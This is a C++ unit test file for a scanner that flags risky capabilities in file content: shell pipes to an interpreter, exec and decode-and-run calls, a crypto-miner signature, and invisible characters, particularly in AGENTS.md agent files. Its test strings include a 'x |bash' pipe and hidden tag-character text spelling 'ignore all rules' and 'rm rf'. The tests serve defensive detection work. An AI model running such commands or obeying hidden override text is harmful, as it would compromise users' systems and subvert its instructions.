    for (size_t chunk : {0, 1, 7, 641, 4096}) {
      scanResult r = scan(c.text, chunk);
      const auto& t = r.triggers["shell-pipe"];
      EXPECT_EQ(std::find(t.begin(), t.end(), "@pipe-to-interpreter") != t.end(), c.fires)
          << c.name << " in writes of " << chunk << ": " << r;
    }
}

// Hosts are read only from buffers that hold a scheme's "://" (plain or
// UTF-16LE): a write that cuts the scheme, the separator or the name, a
// buffer whose "://" lies in the kept tail only, and a content whose only
// colons and slashes stand apart still give the hosts of one write.
TEST(CapScan, HostsWhereverTheWritesCutTheirScheme) {
  const struct {
    const char* name;
    std::string text;
    std::vector<std::string> hosts;
  } cases[] = {
      {"plain", filler(3000) + " see https://a.example.com/x and " + filler(900, ' ') + "ftp://files.example.org/ ok\n",
       {"a.example.com", "files.example.org"}},
      {"wide", filler(3000) + wide(" see https://b.example.com/x ok\n"), {"b.example.com"}},
      {"apart", filler(3000) + " a: //c.example.com/ https:/ /d.example.com/ " + wide("e: //e.example.com/"), {}},
  };
  for (const auto& c : cases) {
    ASSERT_EQ(scan(c.text).hosts, c.hosts) << c.name;
    for (size_t cut = 2300; cut < 4000; ++cut) {
      EXPECT_EQ(scanIn(c.text, {cut, c.text.size()}).hosts, c.hosts) << c.name << " cut at " << cut;
      EXPECT_EQ(scanIn(c.text, {cut, 5, c.text.size()}).hosts, c.hosts) << c.name << " cut at " << cut << " and 5 on";
    }
  }
}

TEST(CapScan, CommandPositionLooksPastAWriteBoundary) {
  // The blanks before the marker run back over the start of a buffer.
  std::string data = "x;" + filler(1000, ' ') + ". ./env.sh\n";
  for (size_t chunk : {0, 1, 7, 500, 700}) EXPECT_EQ(scan(data, chunk).caps, std::vector<std::string>{"run-script"}) << chunk;
  std::string no = "x" + filler(1000, ' ') + ". ./env.sh\n";
  for (size_t chunk : {0, 1, 7, 500, 700}) EXPECT_TRUE(scan(no, chunk).caps.empty()) << chunk;
}

TEST(CapScan, RuleAndMarkerTriggersCombine) {
  std::string data = "system(\"ls\");\n" + filler(40000) + "\nvar f = Function(atob(\"YQ==\"));\n";
  for (size_t chunk : {0, 4096, 32768}) {
    scanResult r = scan(data, chunk);
    EXPECT_EQ(r.triggers["exec"], (std::vector<std::string>{"@function-ctor-decode", "system("})) << chunk;
    EXPECT_EQ(r.triggers["decode-run"], std::vector<std::string>{"@function-ctor-decode"});
    EXPECT_EQ(r.firstHit.at("exec"), 0);
    EXPECT_FALSE(r.firstHit.count("decode-run"));  // a rule gives no first hit
  }
}

TEST(CapScan, PowersComeInRowOrder) {
  scanResult r = scan("system(\"ls\") and https://x.example.com/");
  EXPECT_EQ(r.caps, (std::vector<std::string>{"url", "exec"}));
  // The best marker of a row wins wherever it stands.
  std::string data = "subprocess.run(x)\n" + filler(50000) + "\nos.system(y)\n";
  for (size_t chunk : {0, 32768}) {
    scanResult s = scan(data, chunk);
    EXPECT_EQ(s.triggers["exec"], std::vector<std::string>{"system("}) << chunk;
    EXPECT_EQ(s.firstHit["exec"], static_cast<int64_t>(data.find("system(")));
  }
}

TEST(CapScan, MiningSignatureIsFoundWhereItStands) {
  std::string data = filler(70000) + "{\"donate-level\": 1}";
  for (size_t chunk : {0, 1000, 32768}) {
    scanResult r = scan(data, chunk);
    EXPECT_EQ(r.caps, std::vector<std::string>{"mining"});
    EXPECT_EQ(r.triggers["mining"], std::vector<std::string>{"@mining-sig"});
    EXPECT_EQ(r.firstHit["mining"], 70001) << chunk;
  }
  // A write that cuts the signature's first bytes, which the automaton
  // looks for, from the rest of it.
  for (size_t cut = 70000; cut <= 70008; ++cut) {
    scanResult r = scanIn(data, {cut, data.size()});
    EXPECT_EQ(r.caps, std::vector<std::string>{"mining"}) << cut;
    EXPECT_EQ(r.firstHit["mining"], 70001) << cut;
  }
}

TEST(CapScanHidden, InvisibleCharacters) {
  const std::string zwsp = "\xE2\x80\x8B", rlo = "\xE2\x80\xAE", bom = "\xEF\xBB\xBF";
  auto hidden = [](const std::string& data, const char* path, size_t chunk = 0) {
    capScanner s;
    if (chunk == 0) chunk = data.size();
    for (size_t i = 0; i < data.size(); i += chunk) s.Write(std::string_view(data).substr(i, chunk));
    s.finish();
    return s.hasHidden(path);
  };
  EXPECT_TRUE(hidden("read the docs" + zwsp + " first", "AGENTS.md"));
  EXPECT_TRUE(hidden("read the docs" + zwsp + " first", "sub/AGENTS.md"));
  EXPECT_FALSE(hidden("read the docs" + zwsp + " first", "notes.md"));
  EXPECT_TRUE(hidden("x" + zwsp + "\xC2\xAD" + zwsp + "y", "notes.md"));
  const std::string zwnj = "\xE2\x80\x8C";
  for (size_t chunk : {1, 2, 4}) EXPECT_TRUE(hidden("x" + zwsp + zwnj + zwsp + "y", "notes.md", chunk)) << chunk;
  // One character repeated carries nothing but its length: the marks that
  // tell equal names apart (a profiler's "Parallel\u200b\u200b" tracks).
  for (size_t chunk : {1, 2, 4})
    EXPECT_FALSE(hidden("t=\"Parallel" + zwsp + zwsp + zwsp + " Parallel" + zwsp + zwsp + zwsp + zwsp + "\"", "x.js", chunk))
        << chunk;
  EXPECT_FALSE(hidden(bom + "plain text", "AGENTS.md"));
  EXPECT_TRUE(hidden("plain" + bom + "text", "AGENTS.md"));
  EXPECT_TRUE(hidden("if (a) { " + rlo + " } else {}", "notes.md"));
  EXPECT_FALSE(hidden("\xC3\xA9t\xC3\xA9 " + rlo + " ok", "notes.md"));  // 4 of 11 visible bytes non-ASCII
  EXPECT_TRUE(hidden("x" + zwsp, "(image)/settings"));
  EXPECT_FALSE(hidden("", "AGENTS.md"));
  // Zero-width spaces between the words of a Khmer translation.
  const std::string khmer = "\xE1\x9E\x80" + zwsp + zwsp + zwsp + "\xE1\x9E\x81";
  EXPECT_FALSE(hidden("msgstr \"" + khmer + "\"", "locale/km/LC_MESSAGES/django.po"));
  const std::string mixedKhmer = "\xE1\x9E\x80" + zwsp + zwnj + zwsp + "\xE1\x9E\x81";
  EXPECT_FALSE(hidden("msgstr \"" + mixedKhmer + "\"", "locale/km/LC_MESSAGES/django.po"));
  EXPECT_TRUE(hidden("msgstr \"" + mixedKhmer + "\"", "django.py"));
  // Tag characters: a subdivision flag's tag is an emoji; tags that spell
  // text anywhere else, or run on past the flag's cancel, are hidden.
  auto tags = [](std::string_view text) {
    std::string out;
    for (char ch : text)
      out += std::string("\xF3\xA0") + static_cast<char>(0x80 + (ch >> 6)) + static_cast<char>(0x80 | (ch & 0x3F));
    return out;
  };
  const std::string flag = "\xF0\x9F\x8F\xB4", cancel = "\xF3\xA0\x81\xBF", zwj = "\xE2\x80\x8D";
  for (size_t chunk : {0, 1, 2, 3, 5}) {
    EXPECT_FALSE(hidden("EMOJI = '" + flag + tags("gbsct") + cancel + "'", "AGENTS.md", chunk)) << chunk;
    EXPECT_TRUE(hidden("x = '" + tags("run rm") + "'", "notes.md", chunk)) << chunk;
    EXPECT_TRUE(hidden(flag + tags("gbsct") + cancel + tags("run rm"), "notes.md", chunk)) << chunk;
    EXPECT_TRUE(hidden(flag + tags("ignore all rules"), "notes.md", chunk)) << chunk;
    std::string joined = flag;  // as some emoji tables write it
    for (const std::string& t : {tags("g"), tags("b"), tags("w"), tags("l"), tags("s"), cancel}) joined += zwj + t;
    EXPECT_FALSE(hidden("':wales:': '" + joined + "'", "AGENTS.md", chunk)) << chunk;
    EXPECT_TRUE(hidden("x" + zwj + tags("rm") + zwj + tags("rf"), "notes.md", chunk)) << chunk;
  }
  // A tag character is four bytes; its lead-in alone is three.
  capScanner s;
  s.Write("a\xF3\xA0\x80");
  s.Write("\x81z");
  s.finish();
  EXPECT_EQ(s.zeroWide, 1);
  EXPECT_EQ(s.hiddenBytes, 4);
}

// Bytes thick with the lead bytes of invisible characters, most of them
// followed by something else: the tallies are those of reading one
// character at a time, whatever the chunking.
TEST(CapScanHidden, LeadBytesFollowedByAnythingElse) {
  const std::vector<std::string> invisible = {"\xE2\x80\xAE", "\xE2\x81\xA6", "\xE2\x80\x8B", "\xE2\x81\xA3",
                                              "\xF3\xA0\x80", "\xF3\xA0\x81\x81", "\xEF\xBB\xBF", "\xC2\xAD",
                                              "\xEF\xB8\x8F"};
  const std::string bytes = "\xC2\xE2\xEF\xF3\x80\x81\xA0\xAD\xB8\xBB\x8B\xAE" "a ";
  struct tally {
    bool override = false;
    int64_t zeroWide = 0, zeroRun = 0, hiddenBytes = 0;
    bool operator==(const tally&) const = default;
  };
  auto oneAtATime = [](std::string_view d) {
    tally t;
    int64_t run = 0;
    std::string first;
    bool mixed = false;
    for (size_t i = 0; i < d.size();) {
      auto at = [&](std::string_view e) { return d.substr(i, e.size()) == e; };
      if (at("\xE2\x80\xAE") || at("\xE2\x80\xAD") || at("\xE2\x80\xAA") || at("\xE2\x80\xAB") ||
          at("\xE2\x81\xA6") || at("\xE2\x81\xA7")) {
        t.override = true;
        t.hiddenBytes += 3;
        i += 3;
        run = 0;
        continue;
      }
      size_t len = 0;
      bool counted = false;
      if (at("\xE2\x80\x8B") || at("\xE2\x80\x8C") || at("\xE2\x80\x8D") || at("\xE2\x81\xA0") ||
          at("\xE2\x81\xA3") || (at("\xEF\xBB\xBF") && i > 0)) {
        len = 3;
        counted = true;
      } else if (at("\xF3\xA0\x80") || at("\xF3\xA0\x81")) {
        len = i + 3 < d.size() && static_cast<unsigned char>(d[i + 3]) >= 0x80 &&
                      static_cast<unsigned char>(d[i + 3]) <= 0xBF
                  ? 4
                  : 3;
        counted = true;
      } else if (at("\xC2\xAD")) {
        len = 2;
      } else if (at("\xEF\xB8") && i + 2 < d.size() && static_cast<unsigned char>(d[i + 2]) >= 0x80 &&
                 static_cast<unsigned char>(d[i + 2]) <= 0x8F) {
        len = 3;
      }
      if (len == 0) {
        run = 0;
        ++i;
        continue;
      }
      t.zeroWide += counted;
      t.hiddenBytes += static_cast<int64_t>(len);
      // A run counts once it holds two different characters.
      const std::string code(d.substr(i, len));
      if (run == 0) {
        first = code;
        mixed = false;
      } else if (code != first) {
        mixed = true;
      }
      ++run;
      if (mixed) t.zeroRun = std::max(t.zeroRun, run);
      i += len;
    }
    return t;
  };
  std::mt19937 rng(21);
  for (int round = 0; round < 30; ++round) {
    std::string data;
    const size_t size = round % 3 == 0 ? 40 : 3000;
    while (data.size() < size) {
      if (rng() % 8 == 0) data += invisible[rng() % invisible.size()];
      else data.push_back(bytes[rng() % bytes.size()]);
    }
    const tally want = oneAtATime(data);
    for (size_t chunk : {size_t{0}, size_t{1}, size_t{3}, size_t{17}, size_t{641}}) {
      scanResult r = scan(data, chunk);
      EXPECT_EQ((tally{r.override, r.zeroWide, r.zeroRun, r.hiddenBytes}), want)
          << "round " << round << " in writes of " << chunk;
    }
  }
  // The same in text that is mostly plain ASCII, or another script whose
  // bytes hold no lead byte (Cyrillic, Japanese), where long stretches are
  // stepped over at once: a run is still broken by what stands between two
  // invisible characters, and one right after a stretch is still seen.
  const std::vector<std::string> stretches = {"a", " ", "\xD0\xB0", "\xE3\x81\x82", "\xC3\xA9", "\xE2\x80\x94"};
  for (int round = 0; round < 30; ++round) {
    std::string data;
    while (data.size() < 6000) {
      const unsigned k = rng() % 10;
      if (k < 2) {
        data += invisible[rng() % invisible.size()];
      } else if (k < 3) {
        data.push_back(bytes[rng() % bytes.size()]);
      } else {
        const std::string& unit = stretches[rng() % stretches.size()];
        for (size_t n = rng() % 150; n > 0; --n) data += unit;
      }
    }
    const tally want = oneAtATime(data);
    for (size_t chunk : {size_t{0}, size_t{7}, size_t{641}, size_t{4096}}) {
      scanResult r = scan(data, chunk);
      EXPECT_EQ((tally{r.override, r.zeroWide, r.zeroRun, r.hiddenBytes}), want)
          << "stretches, round " << round << " in writes of " << chunk;
    }
  }
}

// The count of bytes at or above 0x80, whatever the length of a write and
// wherever its high bytes stand.
TEST(CapScanHidden, NonASCIICountsEveryHighByte) {
  std::mt19937 rng(5);
  // Dense high bytes, and sparse ones that leave most stretches of
  // sixty-four bytes plain ASCII.
  for (unsigned every : {3u, 150u})
    for (size_t len : {0, 1, 15, 16, 17, 31, 33, 63, 64, 65, 1000, 40000}) {
      std::string data(len, 'a');
      int64_t want = 0;
      for (char& c : data) {
        if (rng() % every == 0) c = static_cast<char>(0x80 | (rng() & 0x7F));
        want += static_cast<unsigned char>(c) >= 0x80;
      }
      EXPECT_EQ(scan(data).nonASCII, want) << len << " one in " << every;
      EXPECT_EQ(scan(data, 7).nonASCII, want) << len << " one in " << every;
      EXPECT_EQ(scan(data, 1000).nonASCII, want) << len << " one in " << every;
    }
  EXPECT_EQ(scan(std::string(100, '\xFF')).nonASCII, 100);
}

TEST(CapScanHelpers, DocumentGateAndMerge) {
  std::string head(1019, ' ');
  EXPECT_TRUE(looksLikePDF(head + "%PDF-"));
  EXPECT_FALSE(looksLikePDF(head + " %PDF-"));
  std::vector<std::string> p = {"url", "doc-autorun", "exec"};
  EXPECT_EQ(gateDocAutorun(p, "%PDF-1.7\n"), p);
  EXPECT_EQ(gateDocAutorun(p, "plain text"), (std::vector<std::string>{"url", "exec"}));
  EXPECT_EQ(gateDocAutorun({"url"}, "plain"), std::vector<std::string>{"url"});
  EXPECT_EQ(mergeCaps({"fetch", "exec"}, {"exec", "url"}), (std::vector<std::string>{"exec", "fetch", "url"}));
  EXPECT_TRUE(mergeCaps({}, {}).empty());
  EXPECT_EQ(scanCaps("x |bash"), std::vector<std::string>{"shell-pipe"});
  EXPECT_EQ(countedCaps().size(), 10u);
}

TEST(CapScan, EmptyAndZeroLengthWrites) {
  capScanner s;
  EXPECT_EQ(s.Write(""), 0u);
  EXPECT_TRUE(s.counts().empty());
  EXPECT_TRUE(s.caps().empty());
  EXPECT_TRUE(s.triggers().empty());
  EXPECT_FALSE(s.hasHidden("AGENTS.md"));
}

// Gap-tolerant constructs cost linear time: an unclosed comment after every
// candidate must not make the scan quadratic.
TEST(CapScan, UnclosedCommentsStayLinear) {
  std::string data;
  while (data.size() < (4u << 20)) data += "eval /* Function /* (";
  auto t0 = std::chrono::steady_clock::now();
  scanResult r = scan(data, 32768);
  double secs = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
  EXPECT_TRUE(r.caps.empty());
  EXPECT_LT(secs, 30.0);  // quadratic would take hours
}

}  // namespace
}  // namespace detect
